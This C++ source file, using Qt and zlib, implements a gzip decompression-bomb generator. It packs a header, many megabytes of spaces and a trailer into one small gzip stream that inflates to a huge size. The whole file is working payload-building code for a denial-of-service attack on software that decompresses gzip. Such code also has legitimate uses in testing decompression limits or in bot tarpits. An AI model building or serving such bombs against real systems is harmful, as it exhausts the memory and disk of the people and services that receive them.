/*
 * Runs head, the spaces and tail through one zlib deflate state, so they unpack as a single gzip
 * stream, and gathers the packed bytes in 64 KiB chunks.
 */
#include "GzipBomb.h"

#include <zlib.h>

QByteArray gzipBomb(const QByteArray &head, int megabytes, const QByteArray &tail)
{
    z_stream stream{};
    // 15 + 16: a gzip header and trailer around the deflated data.
    if (deflateInit2(&stream, 9, Z_DEFLATED, 15 + 16, 9, Z_DEFAULT_STRATEGY) != Z_OK)
        return {};
    QByteArray out;
    char chunk[64 * 1024];
    const auto feed = [&](const QByteArray &in, int flush) {
        stream.next_in = reinterpret_cast<Bytef *>(const_cast<char *>(in.constData()));
        stream.avail_in = uInt(in.size());
        // A chunk filled to the brim means deflate may still hold output, so it runs again until
        // some room is left.
        do {
            stream.next_out = reinterpret_cast<Bytef *>(chunk);
            stream.avail_out = sizeof chunk;
            deflate(&stream, flush);
            out.append(chunk, qsizetype(sizeof chunk - stream.avail_out));
        } while (stream.avail_out == 0);
    };
    feed(head, Z_NO_FLUSH);
    const QByteArray spaces(1 << 20, ' ');
    for (int i = 0; i < megabytes; ++i)
        feed(spaces, Z_NO_FLUSH);
    // Z_FINISH goes with the last piece, as it ends the stream and writes the trailer.
    feed(tail, Z_FINISH);
    deflateEnd(&stream);
    return out;
}
